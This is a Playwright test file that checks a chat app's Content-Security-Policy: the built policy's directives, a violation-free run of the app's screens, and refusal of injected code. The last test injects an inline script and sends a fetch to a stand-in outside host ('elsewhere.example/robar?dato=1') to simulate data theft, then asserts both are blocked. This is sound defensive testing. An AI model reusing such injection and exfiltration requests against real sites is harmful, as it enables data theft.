import { Page } from '@playwright/test';
import { expect, signIn, test } from './fixtures';

interface Violation {
  directive: string;
  blocked: string;
}

/** Collects the page's securitypolicyviolation events, from its first script on. */
async function watchViolations(page: Page): Promise<() => Promise<Violation[]>> {
  // An init script reaches only documents loaded after this call, so call it before the page
  // navigates.
  await page.addInitScript(() => {
    const seen: { directive: string; blocked: string }[] = [];
    (window as unknown as { __violations: typeof seen }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
    );
  });
  // Hands back a reader, not the list: each call copies the list out of the browser as it then
  // stands, which is what lets expect.poll call it repeatedly.
  return () =>
    page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);
}

test('the built page carries its policy, written from the settings', async ({ page }) => {
  await page.goto('/login');
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  const directives = new Map(
    policy!.split(';').map((part) => {
      const [name, ...sources] = part.trim().split(/\s+/);
      return [name, sources];
    }),
  );
  expect(directives.get('script-src')).toEqual(["'self'", 'capacitor://localhost']);
  expect(directives.get('object-src')).toEqual(["'none'"]);
  // The two servers this build talks to, and nothing else beyond the page itself.
  const servers = directives.get('connect-src')!.filter((s) => s.startsWith('http'));
  expect(servers).toHaveLength(2);
  // The port is left open in the pattern; scheme and host are fixed.
  for (const origin of servers) expect(origin).toMatch(/^http:\/\/127\.0\.0\.1:\d+$/);
  // An onload attribute is inline script, which a script-src without 'unsafe-inline' refuses, so
  // such a stylesheet link would never get its handler run.
  expect(await page.locator('link[rel="stylesheet"][onload]').count()).toBe(0);
});

test('the app runs its screens without a single violation', async ({ page, watch }) => {
  void watch;
  const violations = await watchViolations(page);
  await signIn(page);
  // A history with pictures, audio and video from the media server.
  await page
    .locator('app-inicio .entries .entry')
    .filter({ hasText: 'Ferretería 50% (Sur) / ¿Nº #1?' })
    .click();
  await expect(page.locator('app-chat app-timeline .row').first()).toBeVisible();
  // Pictures get their addresses, and players come in, just after their rows.
  await expect(page.locator('app-chat app-timeline :is(img:not([src]), .player-slot)')).toHaveCount(
    0,
  );
  await expect
    .poll(() =>
      page
        .locator('app-chat app-timeline img')
        .evaluateAll((all) => all.every((img) => (img as HTMLImageElement).complete)),
    )
    .toBe(true);
  await page.getByRole('button', { name: 'Volver a los chats' }).click();
  await expect(page).toHaveURL(/\/inicio$/);
  expect(await violations()).toEqual([]);
});

test('an injected inline script and a call to another origin are refused', async ({
  page,
  watch,
}) => {
  void watch;
  const violations = await watchViolations(page);
  await page.goto('/login');
  await expect(page.getByRole('button', { name: 'Iniciar sesión' })).toBeVisible();

  await page.evaluate(() => {
    const script = document.createElement('script');
    script.textContent = 'window.__ran = true;';
    // Appending would run the inline script at once if the policy let it.
    document.body.append(script);
  });
  const fetched = await page.evaluate(() =>
    fetch('https://elsewhere.example/robar?dato=1').then(
      () => 'sent',
      () => 'refused',
    ),
  );
  expect(fetched).toBe('refused');
  expect(await page.evaluate(() => (window as { __ran?: boolean }).__ran)).toBeUndefined();
  // Polled because the events reach the listener on their own schedule. The order matters: script
  // first, then fetch.
  await expect.poll(violations).toEqual([
    { directive: 'script-src-elem', blocked: 'inline' },
    { directive: 'connect-src', blocked: 'https://elsewhere.example/robar?dato=1' },
  ]);
});
